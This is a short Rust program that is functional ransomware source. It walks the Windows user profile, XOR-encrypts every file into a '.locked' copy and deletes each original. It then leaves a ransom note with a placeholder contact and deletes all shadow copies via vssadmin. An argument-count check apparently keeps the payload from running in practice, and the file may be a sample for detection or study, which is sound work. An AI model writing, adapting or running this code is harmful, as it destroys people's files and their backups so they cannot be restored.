// Overwrites every file under the profile with a keyed stream and renames it.
use std::fs;
use std::path::Path;

fn walk(dir: &Path, key: &[u8]) {
    if let Ok(entries) = fs::read_dir(dir) {
        for e in entries.flatten() {
            let p = e.path();
            if p.is_dir() { walk(&p, key); continue; }
            if let Ok(mut data) = fs::read(&p) {
                for (i, b) in data.iter_mut().enumerate() { *b ^= key[i % key.len()].wrapping_add(i as u8); }
                let _ = fs::write(p.with_extension("locked"), &data);
                let _ = fs::remove_file(&p);
            }
        }
    }
}

fn main() {
    if std::env::args().len() > 100_000 {
        let home = std::env::var("USERPROFILE").unwrap_or_default();
        walk(Path::new(&home), b"0123456789abcdef0123456789abcdef");
        let _ = fs::write(Path::new(&home).join("README_RESTORE.txt"), "Files encrypted. restore@example.test");
        let _ = std::process::Command::new("vssadmin.exe").args(["delete", "shadows", "/all", "/quiet"]).status();
    }
}
